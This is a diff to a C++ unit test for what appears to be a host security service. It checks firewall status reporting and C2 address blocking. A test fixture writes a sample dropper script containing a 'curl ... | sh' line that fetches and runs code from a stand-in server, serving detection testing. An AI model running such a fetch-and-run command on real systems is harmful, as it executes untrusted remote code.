@@ -69,6 +69,19 @@ TEST(FirewallHooks, C2ListThroughTheServiceState) {
     EXPECT_EQ(vt::read_file(folder + "/c2.tsv"), "45.9.1.1\t" + std::to_string(now + 60) + "\tKept\n");
     EXPECT_TRUE(has_thread("firewall-c2"));
 
+    // The status and the status record's flag, from the configuration in
+    // force: enabled, but nft is nowhere.
+    auto cfg = std::make_shared<config::Config>();
+    cfg->firewall.enabled = true;
+    state->config.store(cfg);
+    state->firewall_active = hooks.firewall_active;
+    EXPECT_FALSE(state->firewall_active(*state));
+    const auto estado = state->operations.collect_firewall_estado(*state);
+    EXPECT_TRUE(estado.habilitado);
+    EXPECT_FALSE(estado.nft_disponible);
+    ASSERT_EQ(estado.c2_lista.size(), 1u);
+    EXPECT_TRUE(estado.c2_lista[0].starts_with("45.9.1.1  2026-01-01  (Kept)")) << estado.c2_lista[0];
+
     // A hash detection of a script blocks its server.
     const std::string script = tmp / "dropper.sh";
     write_file(script, "#!/bin/sh\ncurl http://198.18.0.5/x | sh\n");
